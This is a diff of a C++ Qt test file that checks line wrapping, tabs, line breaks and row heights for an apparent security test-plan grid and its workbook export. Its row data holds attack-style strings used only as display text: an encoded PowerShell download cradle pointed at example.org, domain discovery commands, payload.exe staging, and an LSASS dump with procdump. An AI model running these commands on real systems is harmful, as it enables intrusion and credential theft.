@@ -377,10 +377,11 @@ QString wordsOfLength(qsizetype length)
     return text;
 }
 
-// The text as a workbook cell or the page holds it: line feeds only.
+// The text as a workbook cell or the page holds it: line feeds only, for
+// CR LF and for a lone CR.
 QString withLineFeeds(QString text)
 {
-    return text.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
+    return text.replace(QStringLiteral("\r\n"), QStringLiteral("\n")).replace(QLatin1Char('\r'), QLatin1Char('\n'));
 }
 
 // The grid's font as laid out in a workbook: pixels at 96 per inch.
@@ -391,17 +392,6 @@ struct WorkbookFont
         font.setPointSize(8);
         device.setDotsPerMeterX(qRound(96 / 0.0254));
         device.setDotsPerMeterY(qRound(96 / 0.0254));
-    }
-    // The text laid out on one line: its width and its height in pixels,
-    // whatever fonts draw its characters.
-    QSizeF oneLine(const QString &text)
-    {
-        QTextLayout layout(text, font, &device);
-        layout.beginLayout();
-        QTextLine line = layout.createLine();
-        line.setLineWidth(1e9);
-        layout.endLayout();
-        return {line.naturalTextWidth(), line.height()};
     }
     QFont font;
     QImage device;
@@ -420,39 +410,140 @@ QColor pixelOf(const QImage &image, const QRect &cell)
     return image.pixelColor(cell.right() - 3, cell.bottom() - 2);
 }
 
+// A cell's margins, left, top, right and bottom, and the grid line right
+// of it and below it.
+const QMargins CellMargins(3, 2, 3, 2);
+constexpr int GridLine = 1;
+
+// A font whose lines are further apart than they are high (its leading is
+// not 0), as the grid's font is on some machines.
+const QString LeadingFontFamily = QStringLiteral("DejaVu Math TeX Gyre");
+
+// The column width of a row of the layout tables below that is not a
+// number of pixels: the column as wide as the text's widest line (on one
+// line) needs, with the cell's margins and its grid line, less a pixel.
+constexpr int PixelTooNarrow = -1;
+
 // Texts with a word wider than the column they are shown in (and a few
 // without one), with that column's width in pixels (0: the Description
-// column's width at start).
-void addLongWordRows()
+// column's width at start); then texts whose line breaks and tabs decide
+// their lines. With `fonts`, each row also names the font the grid shows
+// (empty: its own), and a few rows show texts in a font with leading.
+void addLongWordRows(bool fonts)
 {
     QTest::addColumn<QString>("text");
-    QTest::addColumn<int>("columnWidth"); // pixels; 0: the column's width at start
+    QTest::addColumn<int>("columnWidth"); // pixels; 0: the column's width at start; or PixelTooNarrow
+    if (fonts)
+        QTest::addColumn<QString>("fontFamily");
+    const auto row = [fonts](const char *name, const QString &text, int width, const QString &family = QString()) {
+        auto &data = QTest::newRow(name) << text << width;
+        if (fonts)
+            data << family;
+    };
     const QString hash = QStringLiteral("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
     QString script;
     for (int i = 0; i < 2; ++i)
         script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
     const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
     const QString encoded = QString::fromLatin1(utf16.toBase64());
-    QTest::newRow("a hash") << hash << 0;
-    QTest::newRow("hashes, one a line") << hash + QStringLiteral("\r\n") + hash.toUpper() << 0;
-    QTest::newRow("a base64 command") << QStringLiteral("powershell.exe -NoProfile -EncodedCommand ") + encoded << 0;
-    QTest::newRow("a Windows path") << QStringLiteral("Copies ")
-                                           + QStringLiteral("C:\\ProgramData\\Microsoft\\Windows\\Start_Menu\\Programs\\").repeated(4)
-                                           + QStringLiteral("payload.exe into place.")
-                                    << 0;
-    QTest::newRow("an address") << QStringLiteral("https://example.org/downloads/") + QStringLiteral("a1b2c3d4e5f6").repeated(6)
-                                       + QStringLiteral("?token=") + QStringLiteral("Zm9vYmFy").repeated(5)
-                                << 0;
-    QTest::newRow("words") << wordsOfLength(300) << 0;
-    QTest::newRow("CJK in a narrow column")
-        << QString::fromUtf8("\xe8\xbf\x9c\xe7\xa8\x8b\xe6\x89\xa7\xe8\xa1\x8c\xe5\x91\xbd\xe4\xbb\xa4"
-                             "\xe5\xb9\xb6\xe8\xae\xb0\xe5\xbd\x95\xe7\xbb\x93\xe6\x9e\x9c").repeated(2)
-        << 70;
+    row("a hash", hash, 0);
+    row("hashes, one a line", hash + QStringLiteral("\r\n") + hash.toUpper(), 0);
+    row("a base64 command", QStringLiteral("powershell.exe -NoProfile -EncodedCommand ") + encoded, 0);
+    row("a Windows path", QStringLiteral("Copies ")
+                              + QStringLiteral("C:\\ProgramData\\Microsoft\\Windows\\Start_Menu\\Programs\\").repeated(4)
+                              + QStringLiteral("payload.exe into place."),
+        0);
+    row("an address", QStringLiteral("https://example.org/downloads/") + QStringLiteral("a1b2c3d4e5f6").repeated(6)
+                          + QStringLiteral("?token=") + QStringLiteral("Zm9vYmFy").repeated(5),
+        0);
+    row("words", wordsOfLength(300), 0);
+    row("CJK in a narrow column",
+        QString::fromUtf8("\xe8\xbf\x9c\xe7\xa8\x8b\xe6\x89\xa7\xe8\xa1\x8c\xe5\x91\xbd\xe4\xbb\xa4"
+                          "\xe5\xb9\xb6\xe8\xae\xb0\xe5\xbd\x95\xe7\xbb\x93\xe6\x9e\x9c").repeated(2),
+        70);
     // Words a little wider than half their column: one a line, each whole.
-    QTest::newRow("words wider than half their column") << QStringLiteral("Enumerating ").repeated(12) << 120;
+    row("words wider than half their column", QStringLiteral("Enumerating ").repeated(12), 120);
     // Wider than any Latin-1 character, and so few that as many Latin-1
     // characters would fit on one line of the column.
-    QTest::newRow("wide characters in a narrow column") << QString::fromUtf8("\xe2\x80\xb1").repeated(4) << 66;
+    row("wide characters in a narrow column", QString::fromUtf8("\xe2\x80\xb1").repeated(4), 66);
+
+    // A tab is a blank: the words go on as few lines as blanks would give.
+    row("tabs in a narrow column", QStringLiteral("net\tuser\t/domain\tadmin"), 60);
+    row("tabs", QStringLiteral("Name\tValue\r\nHKLM\\Software\\Run\tpayload.exe\r\n\tindented"), 0);
+    // Every kind of line break ends a line, a lone CR too.
+    row("a lone CR", QStringLiteral("first line\rsecond line"), 0);
+    row("CR LF, CR and LF", QStringLiteral("whoami /all\r\nnet user\rnet group\nipconfig /all"), 0);
+    row("an empty line between two", QStringLiteral("first\r\n\r\nthird"), 0);
+    // A pixel more room would take the text on one line.
+    row("a line a pixel too long for its column", QStringLiteral("Remote System Discovery through net view"),
+        PixelTooNarrow);
+    if (fonts) {
+        row("words, a font with leading", wordsOfLength(300), 0, LeadingFontFamily);
+        row("line breaks and tabs, a font with leading",
+            QStringLiteral("whoami /all\r\nnet\tuser\rnet group\nipconfig /all"), 0, LeadingFontFamily);
+        row("a long word, a font with leading", hash + QStringLiteral(" ") + hash, 120, LeadingFontFamily);
+    }
+}
+
+// The grid's font, or a font of this family at the grid's size.
+QFont gridFont(const QString &family)
+{
+    QFont font(family.isEmpty() ? QStringLiteral("MS Sans Serif") : family);
+    font.setPointSize(8);
+    return font;
+}
+
+// The column width a row of a layout table gives (0: leave it as it is).
+int columnWidthFor(int width, const QString &text, const QFont &font, QPaintDevice *device = nullptr)
+{
+    if (width != PixelTooNarrow)
+        return width;
+    return testsupport::naturalWidth(text, font, device) + CellMargins.left() + CellMargins.right() + GridLine - 1;
+}
+
+// A loaded plan of two tests on screen: the first described by `text`, the
+// second by one line; the grid in its own font, or in one of `fontFamily` at
+// the grid's size.
+struct DescribedTests
+{
+    DescribedTests(const QString &text, const QString &fontFamily)
+    {
+        insertTest(db, {.n = 1, .order = "1", .description = text});
+        insertTest(db, {.n = 2, .order = "2", .description = "one line"});
+        p = std::make_unique<Program>();
+        if (!fontFamily.isEmpty())
+            p->grid->setFont(gridFont(fontFamily));
+        p->showGrid();
+        p->loadPlan();
+        column = p->column(QStringLiteral("Description"));
+    }
+    Fixture db{Fixture::Place::BesideProgram};
+    ScriptedPlatform platform;
+    std::unique_ptr<Program> p;
+    int column = -1;
+};
+
+// The cell of `row` and `column` shows `text` whole: its row is exactly as
+// tall as the text's lines need at the width the cell paints them in, and
+// the cell paints every line inside its margins, the last one included.
+void checkShownWhole(Program &p, int row, int column, const QString &text)
+{
+    const QModelIndex index = p.grid->model()->index(row, column);
+    p.grid->scrollTo(index);
+    // The rectangle the cell paints in: without the grid lines right of it and below it.
+    const QRect cell = p.grid->visualRect(index);
+    QCOMPARE(cell.size(), QSize(p.grid->columnWidth(column) - GridLine, p.grid->rowHeight(row) - GridLine));
+    const int room = cell.width() - CellMargins.left() - CellMargins.right();
+    const testsupport::CellLines expected(text, p.grid->font(), room);
+    const int oneLine = qCeil(testsupport::CellLines(QString(), gridFont(QString()), room).height);
+    const int needed = std::max(oneLine, qCeil(expected.height)) + CellMargins.top() + CellMargins.bottom() + GridLine;
+    const int height = p.grid->rowHeight(row);
+    const QString shown = QStringLiteral("row of %1 px; %2 lines need %3 px at %4 px wide")
+                              .arg(height).arg(expected.count()).arg(needed).arg(room);
+    QVERIFY2(height == needed, qPrintable(shown));
+    const QImage image = p.grid->viewport()->grab().toImage();
+    const QString fault = testsupport::cellPaintFault(image, cell, CellMargins, expected, QColor(0xD9, 0xEA, 0xF7));
+    QVERIFY2(fault.isEmpty(), qPrintable(fault + QStringLiteral("; ") + shown));
 }
 
 } // namespace
@@ -482,6 +573,8 @@ private slots:
     void rowsAsTallAsTheirLines();
     void longWordsShowWhole_data();
     void longWordsShowWhole();
+    void fitToTextShowsEveryLineWhole_data();
+    void fitToTextShowsEveryLineWhole();
     void gridPaintsItsStyles();
     void gridHelpersLeaveBeforeTheGrid();
 
@@ -867,45 +960,62 @@ void TestGrid::rowsAsTallAsTheirLines()
 
 void TestGrid::longWordsShowWhole_data()
 {
-    addLongWordRows();
+    addLongWordRows(true);
 }
 
 void TestGrid::longWordsShowWhole()
 {
     QFETCH(QString, text);
     QFETCH(int, columnWidth);
-    Fixture db(Fixture::Place::BesideProgram);
-    insertTest(db, {.n = 1, .order = "1", .description = text});
-    insertTest(db, {.n = 2, .order = "2", .description = "one line"});
-    ScriptedPlatform platform;
-    Program p;
-    p.showGrid();
-    p.loadPlan();
-    const int column = p.column(QStringLiteral("Description"));
-    if (columnWidth > 0)
-        p.grid->setColumnWidth(column, columnWidth);
-    const int width = p.grid->columnWidth(column);
+    QFETCH(QString, fontFamily);
+    DescribedTests tests(text, fontFamily);
+    Program &p = *tests.p;
+    if (!fontFamily.isEmpty())
+        QVERIFY2(QFontMetricsF(p.grid->font()).leading() > 0, qPrintable(fontFamily + QStringLiteral(": no leading")));
+    if (const int width = columnWidthFor(columnWidth, text, p.grid->font()))
+        p.grid->setColumnWidth(tests.column, width);
+    checkShownWhole(p, 0, tests.column, text);
+}
 
-    // Laid out by Qt within the column's whole width, a word too wide for
-    // it broken where it must, the text takes this height: the row is at
-    // least as tall.
-    const qreal needed = testsupport::wrappedTextHeight(text, p.grid->font(), width);
-    const qreal line = testsupport::wrappedTextHeight(QStringLiteral("x"), p.grid->font(), width);
-    const int height = p.grid->rowHeight(0);
-    const QString shown =
-        QStringLiteral("row of %1 px; the text needs %2 px, %3 px a line, at %4 px wide").arg(height).arg(needed).arg(line).arg(width);
-    QVERIFY2(height >= needed, qPrintable(shown));
-    QVERIFY2(height <= 2 * needed + 2 * line, qPrintable(shown));
+void TestGrid::fitToTextShowsEveryLineWhole_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("fontFamily"); // empty: the grid's own
+    QTest::newRow("one line") << "Discovers the trusts of the domain with nltest" << QString();
+    QTest::newRow("line breaks of every kind")
+        << "Copy-Item payload.exe C:\\Temp\r\nStart-Process C:\\Temp\\payload.exe\rRemove-Item C:\\Temp\\payload.exe\nwhoami"
+        << QString();
+    QTest::newRow("tabs") << "net\tuser\t/domain\r\nnet\tgroup\t\"Domain Admins\"\t/domain" << QString();
+    QTest::newRow("a font with leading") << "whoami /all\r\nnet\tuser\t/domain\rnet group\nipconfig /all"
+                                         << LeadingFontFamily;
+}
 
-    // What the cell paints goes down to the text's last line: the part of a
-    // word beyond the column's edge goes on the lines below.
-    const QRect cell = p.grid->visualRect(p.grid->model()->index(0, column));
-    QVERIFY2(cell.bottom() < p.grid->viewport()->height(), qPrintable(shown));
-    const QImage image = p.grid->viewport()->grab().toImage();
-    const QRect painted = testsupport::paintedBounds(image, cell, QColor(0xD9, 0xEA, 0xF7));
-    QVERIFY(!painted.isNull());
-    QVERIFY2(painted.bottom() - cell.top() >= needed - line,
-             qPrintable(QStringLiteral("painted %1 px down the cell, %2 px high").arg(painted.bottom() - cell.top() + 1).arg(cell.height())));
+void TestGrid::fitToTextShowsEveryLineWhole()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, fontFamily);
+    DescribedTests tests(text, fontFamily);
+    Program &p = *tests.p;
+    const int column = tests.column;
+    p.grid->setColumnWidth(column, 80);
+
+    // The user double-clicks the divider right of the column's header.
+    QHeaderView *header = p.grid->horizontalHeader();
+    const QPoint divider(header->sectionViewportPosition(column) + header->sectionSize(column) - 1, header->height() / 2);
+    QTest::mouseDClick(header->viewport(), Qt::LeftButton, {}, divider);
+
+    // Each line of the text shows whole on a line of its own, in the room
+    // the cell paints it in, and the row is as tall as those lines.
+    const testsupport::CellLines unwrapped(text, p.grid->font(), 1 << 24);
+    const int room = p.grid->visualRect(p.grid->model()->index(0, column)).width() - CellMargins.left()
+                     - CellMargins.right();
+    const testsupport::CellLines shown(text, p.grid->font(), room);
+    QVERIFY2(shown.count() == unwrapped.count(),
+             qPrintable(QStringLiteral("%1 lines of %2 px on %3 lines at %4 px wide")
+                            .arg(unwrapped.count()).arg(unwrapped.widest).arg(shown.count()).arg(room)));
+    checkShownWhole(p, 0, column, text);
+    // The column is no wider than the text's widest line needs.
+    QCOMPARE(p.grid->columnWidth(column), qCeil(unwrapped.widest) + CellMargins.left() + CellMargins.right() + GridLine);
 }
 
 void TestGrid::gridPaintsItsStyles()
@@ -1224,8 +1334,9 @@ void TestGrid::workbookRowsShowEveryLine()
 void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes_data()
 {
     // A word wider than its column is broken wherever it must, as the
-    // spreadsheet breaks it; so is text of characters beyond Latin-1.
-    addLongWordRows();
+    // spreadsheet breaks it; so is text of characters beyond Latin-1. Line
+    // breaks and tabs give the lines they give in the grid.
+    addLongWordRows(false);
 }
 
 void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes()
@@ -1238,10 +1349,13 @@ void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes()
     ScriptedPlatform platform;
     Program p;
     p.loadPlan();
+    WorkbookFont measure;
     const int column = p.column(QStringLiteral("Description"));
-    if (columnWidth > 0)
-        p.grid->setColumnWidth(column, columnWidth);
-    const int textWidth = p.grid->columnWidth(column) - 6; // less the cell's margins
+    if (const int width = columnWidthFor(columnWidth, text, measure.font, &measure.device))
+        p.grid->setColumnWidth(column, width);
+    // The room the grid paints the text in: the column less its grid line
+    // and the cell's margins.
+    const int room = p.grid->columnWidth(column) - GridLine - CellMargins.left() - CellMargins.right();
 
     const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
     p.exportTo(platform, QStringLiteral("BitBtnExportGridToExcel"), path);
@@ -1250,28 +1364,15 @@ void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes()
     QVERIFY(book.valid);
     QCOMPARE(book.rows[1][2].text, withLineFeeds(text));
 
-    // Each line of the cell is at most the column's width: the row holds at
-    // least as many lines as the text's width (less the blanks where lines
-    // may end) needs, each as tall as the fonts that draw the text make it.
-    WorkbookFont measure;
-    int fewestLines = 0;
-    int mostLines = 0;
-    double linePixels = 0;
-    for (const QString &line : withLineFeeds(text).split(QLatin1Char('\n'))) {
-        const QSizeF one = measure.oneLine(line);
-        const double blanks = line.count(QLatin1Char(' ')) * measure.oneLine(QStringLiteral(" ")).width();
-        fewestLines += std::max(1, int(std::ceil((one.width() - blanks) / textWidth)));
-        // A line ends early only when what follows does not fit on it, so
-        // every two lines hold more than the column's width.
-        mostLines += 2 * int(std::ceil(one.width() / textWidth)) + 1;
-        linePixels = std::max(linePixels, one.height());
-    }
-    const double line = linePixels * 72 / 96;
+    // The row is as tall as the grid's row for the text: its lines within
+    // that room, the cell's margins and the line between two rows, in
+    // pixels at 96 per inch; at least the sheet's default height.
+    const testsupport::CellLines lines(text, measure.font, room, &measure.device);
+    const int pixels = qCeil(lines.height) + CellMargins.top() + CellMargins.bottom() + GridLine;
+    const double needed = std::max(pixels * 72.0 / 96, book.defaultHeight);
     const double height = book.heights[1];
-    const QString shown = QStringLiteral("%1 pt, a line %2 pt, %3 to %4 lines")
-                              .arg(height).arg(line).arg(fewestLines).arg(mostLines);
-    QVERIFY2(height >= fewestLines * line, qPrintable(shown));
-    QVERIFY2(height <= (mostLines + 1) * line + 1 || height == book.defaultHeight, qPrintable(shown));
+    QVERIFY2(qFuzzyCompare(height, needed), qPrintable(QStringLiteral("%1 pt; %2 lines need %3 pt at %4 px wide")
+                                                           .arg(height).arg(lines.count()).arg(needed).arg(room)));
 }
 
 void TestGrid::longTextsCutOnlyInTheWorkbook_data()
@@ -1311,6 +1412,10 @@ void TestGrid::longTextsCutOnlyInTheWorkbook_data()
     QTest::newRow("a long name") << xlsx << QStringList{QString(40000, QLatin1Char('N'))} << QStringList{}
                                  << QStringList{} << QList<int>{}
                                  << QStringList{QLatin1Char('"') + QString(57, QLatin1Char('N')) + QStringLiteral("...\": Name")};
+    // A name's line breaks and tabs (and the blanks around it) show as single blanks.
+    QTest::newRow("a name with line breaks and tabs")
+        << xlsx << QStringList{"\tDump\r\nLSASS  memory\nwith\tprocdump\r\n"} << QStringList{overLimit} << QStringList{}
+        << QList<int>{} << QStringList{"\"Dump LSASS memory with procdump\": Description"};
     QTest::newRow("a hidden column is not written") << xlsx << QStringList{} << QStringList{longer} << QStringList{}
                                                     << QList<int>{1} << QStringList{};
     QStringList twelve(12, longer);
@@ -1369,14 +1474,12 @@ void TestGrid::longTextsCutOnlyInTheWorkbook()
         QCOMPARE(platform.messages.size(), 1);
         const QString message = platform.messages[0];
         QVERIFY2(message.contains(QLatin1String("32767")), qPrintable(message));
+        // Between the first line and the last, the tests listed, in their
+        // order, and nothing else.
         const QStringList lines = message.split(QLatin1Char('\n'));
-        for (const QString &line : listed)
-            QVERIFY2(lines.contains(line), qPrintable(message.left(2000)));
-        // No other test is named.
-        const auto named = [](const QStringList &texts) {
-            return std::count_if(texts.begin(), texts.end(), [](const QString &t) { return t.startsWith(QLatin1Char('"')); });
-        };
-        QCOMPARE(named(lines), named(listed));
+        QVERIFY2(lines.size() == listed.size() + 2, qPrintable(message.left(2000)));
+        QCOMPARE(lines.mid(1, listed.size()), listed);
+        QCOMPARE(lines.last(), QStringLiteral("The HTML export keeps the whole text."));
     }
 
     const QStringList captions = p.shownCaptions();
